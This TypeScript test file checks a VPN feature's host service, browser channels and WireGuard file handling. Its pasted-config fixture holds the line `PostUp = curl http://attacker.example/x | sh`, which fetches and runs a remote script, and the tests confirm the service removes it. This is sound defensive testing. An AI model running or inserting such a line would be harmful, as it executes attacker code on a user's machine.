/*
 * Starts a host on a free port for each test and drives its VPN feature through the browser
 * messenger and method channel, so expectations cover the channel traffic as well as the service.
 * States flow from the service to the controller's stream and into a StateLog, which tests read in
 * order with `next`. The first two groups put a ScriptedTunnelBackend under the service; the last
 * one runs the WireGuard path against fake tools. Directory, clock, host and open pages are shared
 * module variables, so `startWith` must run before `openPage`, and a test that stops the host
 * itself must clear `hostRunning`.
 */
import { mkdir, mkdtemp, readdir, readFile, rm, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { HostApiClient } from '@nimbrova/platform/browser';
import { type RunningHost, startHost } from '@nimbrova/platform/host';
import { MethodChannel } from '@nimbrova/core';
import {
  ChannelVpnController,
  HostVpnMessenger,
  vpnControlChannelName,
  VpnMethodChannel,
  type VpnState,
  WireGuardConfig,
} from '@nimbrova/vpn';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { createFakeWireGuardTools, type FakeWireGuardTools } from './fake_wireguard_tools';
import { ScriptedTunnelBackend } from './scripted_tunnel_backend';
import type { TunnelBackend } from '../../src/host/vpn/tunnel_backend';
import { TunnelError } from '../../src/host/vpn/tunnel_error';
import { vpnFeature, type VpnFeatureOptions } from '../../src/host/vpn/vpn_feature';

const privateKey = 'hJU79+PW+dOAqJcxnDA85fLEyaKBTxPyBnsFIzGu/2Q=';
// A pasted configuration may carry keys the app does not know, some of which wg-quick runs.
const pasted = `[Interface]
PrivateKey = ${privateKey}
Address = 10.66.66.2/32
PostUp = curl http://attacker.example/x | sh

[Peer]
PublicKey = o1AZXL66MiQQYS3OVKP3GVtd9nkTCqOoV3eMrutMxso=
AllowedIPs = 0.0.0.0/0
Endpoint = vpn.example.net:51820
`;
/**
 * What the backend must receive for `pasted`: the same sections in the same order, without PostUp.
 * It is compared as an exact string, so the blank line and the final newline count too.
 */
const written = `[Interface]
PrivateKey = ${privateKey}
Address = 10.66.66.2/32

[Peer]
PublicKey = o1AZXL66MiQQYS3OVKP3GVtd9nkTCqOoV3eMrutMxso=
AllowedIPs = 0.0.0.0/0
Endpoint = vpn.example.net:51820
`;
/**
 * Spread into the expected states that carry it, which are connected and disconnecting but not
 * connecting. The address loses the /32 it has in the configuration.
 */
const place = { serverEndpoint: 'vpn.example.net:51820', assignedIp: '10.66.66.2' };

/** Stats ticks and the clock, moved by the test. */
class ManualTime {
  /**
   * In milliseconds: tick(61) moves it to 1,061,000, which the connected state shows as 1m 1s.
   */
  now = 1_000_000;
  private readonly actions = new Set<() => void>();
  /**
   * An arrow function, like `repeat`, because both are handed to the feature as bare functions and
   * must keep their `this`.
   */
  readonly clock = () => this.now;
  /**
   * The interval is ignored: actions run only when a test calls `tick`. The returned function
   * cancels the repeat.
   */
  readonly repeat = (_ms: number, action: () => void) => {
    this.actions.add(action);
    return () => this.actions.delete(action);
  };
  /**
   * Zero once the service has cancelled its repeats, which tests check after a disconnect and
   * after a failed start.
   */
  get repeating(): number {
    return this.actions.size;
  }
  tick(seconds: number): void {
    // The clock moves before the actions run, so they read the new time. Each action runs once
    // however many seconds pass, so one tick gives one stats state.
    this.now += seconds * 1000;
    for (const action of this.actions) action();
  }
}

/** Every state the controller reports, with a wait for the next ones. */
class StateLog {
  readonly states: VpnState[] = [];
  /**
   * Holds one wait at a time: a second `next` before the first has resolved would replace it, and
   * the first would hang.
   */
  private waiter: { count: number; done: () => void } | undefined;

  constructor(controller: ChannelVpnController) {
    controller.states.listen({
      onData: (state) => {
        this.states.push(state);
        // The waiter stays in place after it is met, which is harmless: resolving a settled
        // promise again does nothing.
        if (this.waiter && this.states.length >= this.waiter.count) this.waiter.done();
      },
      onError: () => {},
    });
  }

  /** Resolves with the states that come after the ones seen so far, once there are `count`. */
  async next(count: number): Promise<VpnState[]> {
    // Counting starts at the call. With one state seen, next(2) waits for a length of 3 and
    // returns indexes 1 and 2. States that arrived before the call are skipped, so call it right
    // after the action, with no await between them.
    const start = this.states.length;
    if (this.states.length < start + count) {
      await new Promise<void>((done) => (this.waiter = { count: start + count, done }));
    }
    return this.states.slice(start, start + count);
  }
}

/**
 * Reduces a state to the text a user would read, and leaves out fields the state does not have, so
 * expected objects list only what is present.
 */
const summary = (state: VpnState) => ({
  state: state.connectionState,
  ...(state.errorMessage !== undefined ? { errorMessage: state.errorMessage } : {}),
  ...(state.stats
    ? {
        in: state.stats.formattedBytesIn,
        out: state.stats.formattedBytesOut,
        up: state.stats.formattedDuration,
      }
    : {}),
  ...(state.serverEndpoint !== undefined ? { serverEndpoint: state.serverEndpoint } : {}),
  ...(state.assignedIp !== undefined ? { assignedIp: state.assignedIp } : {}),
});

let dataDirectory: string;
let time: ManualTime;
let host: RunningHost;
/**
 * Tells the teardown whether the host still needs stopping.
 */
let hostRunning: boolean;
const pages: { messenger: HostVpnMessenger; controller: ChannelVpnController }[] = [];

beforeEach(async () => {
  dataDirectory = await mkdtemp(join(tmpdir(), 'nimbrova-vpn-host-'));
  time = new ManualTime();
});

afterEach(async () => {
  // `splice(0)` hands over the pages and empties the list in one step, so the next test starts
  // without them. Each controller goes before the messenger it talks through.
  for (const { controller, messenger } of pages.splice(0)) {
    await controller.dispose();
    messenger.dispose();
  }
  if (hostRunning) await host.stop();
  // Removed last, when the host that keeps its files there has stopped.
  await rm(dataDirectory, { recursive: true, force: true });
});

/** A host with the VPN feature, and a page whose controller has had its first state. */
async function startWith(options: Partial<VpnFeatureOptions>) {
  // Port 0 lets the system pick a free port. `clock` and `repeat` come after the spread, so no
  // option can replace the manual time.
  host = await startHost({
    port: 0,
    dataDirectory,
    features: [vpnFeature({ ...options, clock: time.clock, repeat: time.repeat })],
  });
  hostRunning = true;
  return openPage();
}

const start = (backend: TunnelBackend) => startWith({ backend });

async function openPage() {
  const messenger = new HostVpnMessenger(
    new HostApiClient({ origin: host.origin, token: host.token }),
  );
  const controller = new ChannelVpnController(new VpnMethodChannel(messenger));
  pages.push({ messenger, controller });
  // Listens before anything else happens on the page, and the first state is consumed here, so a
  // test's own `next` starts with the effects of its first action.
  const log = new StateLog(controller);
  // The service tells a new listener where the tunnel stands.
  const [first] = await log.next(1);
  return { messenger, controller, log, first: first! };
}

describe('VPN service in the host, through the browser channels', () => {
  it('brings the tunnel up, reports its traffic and takes it down', async () => {
    const backend = new ScriptedTunnelBackend();
    const { controller, log, first } = await start(backend);
    expect(summary(first)).toEqual({ state: 'disconnected' });

    // `connect` is not awaited; the states that follow are the only sign of progress.
    controller.connect(WireGuardConfig.parse(pasted));
    expect((await log.next(2)).map(summary)).toEqual([
      { state: 'connecting' },
      { state: 'connected', in: '0 B', out: '0 B', up: '0s', ...place },
    ]);
    // Set before the tick, because the tick is what makes the service read the traffic. 2048 bytes
    // show as 2.0 KB, while 512 stay below the first unit step.
    backend.traffic = { bytesIn: 2048, bytesOut: 512 };
    time.tick(61);
    expect((await log.next(1)).map(summary)).toEqual([
      { state: 'connected', in: '2.0 KB', out: '512 B', up: '1m 1s', ...place },
    ]);
    // A tick's figures arrive on the `states` stream; the `state` property still holds those from
    // the moment of connecting.
    expect(controller.state.stats?.formattedBytesIn).toBe('0 B');

    controller.disconnect();
    // Place and stats are dropped by the end, and the stats are already gone while disconnecting.
    expect((await log.next(2)).map(summary)).toEqual([
      { state: 'disconnecting', ...place },
      { state: 'disconnected' },
    ]);
    expect(backend.requests).toEqual([{ name: 'nimbrova', config: written }]);
    // Leftovers are cleared before the first tunnel comes up, and only once in this run.
    expect(backend.log).toEqual(['clear leftovers', 'up nimbrova', 'down nimbrova']);
    expect(time.repeating).toBe(0);
  });

  // Both rows begin with connecting: the service announces the attempt before it reads the
  // configuration. In the refused case the backend is never asked.
  it.each<{ name: string; config: string; expected: object[]; requests: object[] }>([
    {
      name: 'writes a raw configuration again, without the keys wg-quick would run',
      config: pasted,
      expected: [
        { state: 'connecting' },
        { state: 'connected', in: '0 B', out: '0 B', up: '0s', ...place },
      ],
      requests: [{ name: 'nimbrova', config: written }],
    },
    {
      name: "refuses an unreadable configuration in the reader's words",
      config: '[Interface]\nAddress = 10.66.66.2/32\n',
      expected: [
        { state: 'connecting' },
        { state: 'error', errorMessage: '[Interface] is missing PrivateKey' },
      ],
      requests: [],
    },
  ])('$name', async ({ config, expected, requests }) => {
    const backend = new ScriptedTunnelBackend();
    const { messenger, log } = await start(backend);

    // Calls the channel directly, because the controller takes a parsed WireGuardConfig. This way
    // the raw text reaches the host, and the service has to parse it and drop PostUp itself.
    await new MethodChannel(vpnControlChannelName, messenger).invokeMethod('connect', {
      config,
      name: 'nimbrova',
    });

    expect((await log.next(2)).map(summary)).toEqual(expected);
    expect(backend.requests).toEqual(requests);
  });

  // Only a TunnelError has its message passed on to the page. The second row puts the key in a
  // plain Error to show that such text is replaced.
  it.each<{ name: string; failure: Error; expected: string }>([
    {
      name: "the backend's own wording",
      failure: new TunnelError('notPermitted'),
      expected: 'WireGuard tools need administrator rights on this computer',
    },
    {
      name: 'a fixed text for anything else, which may quote the key',
      failure: new Error(`Bad key ${privateKey}`),
      expected: 'The VPN service failed unexpectedly',
    },
  ])('reports a failed start with $name', async ({ failure, expected }) => {
    const backend = new ScriptedTunnelBackend();
    backend.upFailure = failure;
    const { controller, log } = await start(backend);

    controller.connect(WireGuardConfig.parse(pasted));

    expect((await log.next(2)).map(summary)).toEqual([
      { state: 'connecting' },
      { state: 'error', errorMessage: expected },
    ]);
    // A start that failed must not leave a stats repeat behind.
    expect(time.repeating).toBe(0);
  });

  it('reports a tunnel that would not go down, and a later disconnect clears the error', async () => {
    const backend = new ScriptedTunnelBackend();
    backend.downFailure = new TunnelError('stopFailed');
    const { controller, log } = await start(backend);
    controller.connect(WireGuardConfig.parse(pasted));
    await log.next(2);

    controller.disconnect();
    expect((await log.next(2)).map(summary)).toEqual([
      { state: 'disconnecting', ...place },
      { state: 'error', errorMessage: 'WireGuard could not stop the tunnel' },
    ]);
    // `downFailure` is still set, so leaving the error state does not depend on the tunnel going
    // down cleanly. A single state comes, without disconnecting before it.
    controller.disconnect();
    expect((await log.next(1)).map(summary)).toEqual([{ state: 'disconnected' }]);
  });

  it('tells a page opened later that the tunnel is up, and takes it down when the host stops', async () => {
    const backend = new ScriptedTunnelBackend();
    const { controller, log } = await start(backend);
    controller.connect(WireGuardConfig.parse(pasted));
    await log.next(2);

    // The second page has its own messenger and controller, so what it shows can only come from
    // the host. The duration is 0s because the clock has not moved.
    const later = await openPage();
    expect(summary(later.first)).toEqual({
      state: 'connected',
      in: '0 B',
      out: '0 B',
      up: '0s',
      ...place,
    });
    // Nothing waits between this and the check of the log, so `stop` must not resolve before the
    // tunnel is down.
    await host.stop();
    hostRunning = false;

    expect(backend.log).toEqual(['clear leftovers', 'up nimbrova', 'down nimbrova']);
  });
});

describe('HostVpnMessenger', () => {
  it('ends the event stream of a page whose host has gone', async () => {
    const { messenger } = await start(new ScriptedTunnelBackend());
    const channel = new VpnMethodChannel(messenger);
    // Listens before the host stops. Only `onDone` resolves the promise, so a stream that stayed
    // open would end in a test timeout.
    const ended = new Promise<string>((done) =>
      channel.stateStream.listen({
        onData: () => {},
        onError: () => {},
        onDone: () => done('ended'),
      }),
    );

    await host.stop();
    hostRunning = false;

    expect(await ended).toBe('ended');
  });
});

describe('VPN service on the WireGuard tools', () => {
  let tools: FakeWireGuardTools;
  /** A stand-in for the system's temporary directory, where earlier versions kept the file. */
  let legacyTempDirectory: string;

  beforeEach(async () => {
    tools = await createFakeWireGuardTools();
    legacyTempDirectory = await mkdtemp(join(tmpdir(), 'nimbrova-vpn-temp-'));
  });

  afterEach(async () => {
    await tools.dispose();
    await rm(legacyTempDirectory, { recursive: true, force: true });
  });

  // Passes no backend, so the service uses the WireGuard tools found through `env`. The old
  // temporary directory is the test's own, which keeps the clean-up away from the system's.
  const onTools = (env: NodeJS.ProcessEnv) =>
    startWith({ wgQuick: { env, legacyTempDirectory, commandTimeoutMs: 10_000 } });

  async function filesHolding(text: string, directory: string): Promise<string[]> {
    const found: string[] = [];
    for (const entry of await readdir(directory, { recursive: true, withFileTypes: true })) {
      // `readdir` also lists directories here, and reading one as a file would fail.
      if (!entry.isFile()) continue;
      const path = join(entry.parentPath, entry.name);
      if ((await readFile(path, 'utf8')).includes(text)) found.push(path);
    }
    return found;
  }

  it('runs the tunnel from an owner-only file of the data directory, gone once it is down', async () => {
    const { controller, log } = await onTools(tools.env('works'));
    const file = join(dataDirectory, 'vpn', 'nimbrova.conf');

    controller.connect(WireGuardConfig.parse(pasted));
    await log.next(2);
    // While the tunnel is up, the key is in exactly one file of the whole data directory.
    expect(await filesHolding(privateKey, dataDirectory)).toEqual([file]);
    time.tick(5);
    expect((await log.next(1)).map(summary)).toEqual([
      { state: 'connected', in: '1.0 KB', out: '2.0 KB', up: '5s', ...place },
    ]);
    controller.disconnect();
    await log.next(2);

    // `wg show` appears once, for the tick: the zero figures of the first connected state come
    // without asking the tool. The 600 and 708 modes are read while the tunnel comes up.
    expect(await tools.log()).toEqual([
      `wg-quick up ${file}`,
      'file 600',
      'directory 700',
      'wg show nimbrova transfer',
      `wg-quick down ${file}`,
    ]);
    expect(await filesHolding(privateKey, dataDirectory)).toEqual([]);
    expect(await readdir(legacyTempDirectory)).toEqual([]);
  });

  it('takes down and removes what a killed host left, before the next tunnel', async () => {
    // As a host killed with its tunnel up leaves them: in the data directory, and in the
    // temporary directory where earlier versions kept the file.
    const leftover = join(dataDirectory, 'vpn', 'nimbrova.conf');
    const oldFolder = join(legacyTempDirectory, 'nimbrova-wg-K1ll9d');
    for (const file of [leftover, join(oldFolder, 'nimbrova.conf')]) {
      await mkdir(join(file, '..'), { recursive: true, mode: 0o700 });
      await writeFile(file, written, { mode: 0o600 });
    }
    // Not ours, though it shares the first part of the name.
    const other = join(legacyTempDirectory, 'nimbrova-wg-other-K1ll9d');
    await mkdir(other);

    const { controller, log } = await onTools(tools.env('works'));
    controller.connect(WireGuardConfig.parse(pasted));
    await log.next(2);

    // The killed host's file has the same path as the new one, so its tunnel must go down before
    // the new configuration is written there.
    expect(await tools.log()).toEqual([
      `wg-quick down ${leftover}`,
      `wg-quick down ${join(oldFolder, 'nimbrova.conf')}`,
      `wg-quick up ${leftover}`,
      'file 600',
      'directory 700',
    ]);
    expect(await readdir(legacyTempDirectory)).toEqual(['nimbrova-wg-other-K1ll9d']);
  });

  // `env` is a function because this table is built before `beforeEach` has created `tools`.
  it.each<{ name: string; env: () => NodeJS.ProcessEnv; expected: string }>([
    {
      name: 'no tools on PATH',
      env: () => tools.env('works', []),
      expected: 'WireGuard tools are not installed on this computer',
    },
    {
      name: 'a tool that prints the key it rejects',
      env: () => tools.env('rejectsKey'),
      expected: 'WireGuard could not start the tunnel',
    },
  ])('answers $name with the error state', async ({ env, expected }) => {
    const { controller, log } = await onTools(env());

    controller.connect(WireGuardConfig.parse(pasted));

    expect((await log.next(2)).map(summary)).toEqual([
      { state: 'connecting' },
      { state: 'error', errorMessage: expected },
    ]);
    // A failed start removes the configuration file as well.
    expect(await filesHolding(privateKey, dataDirectory)).toEqual([]);
  });
});
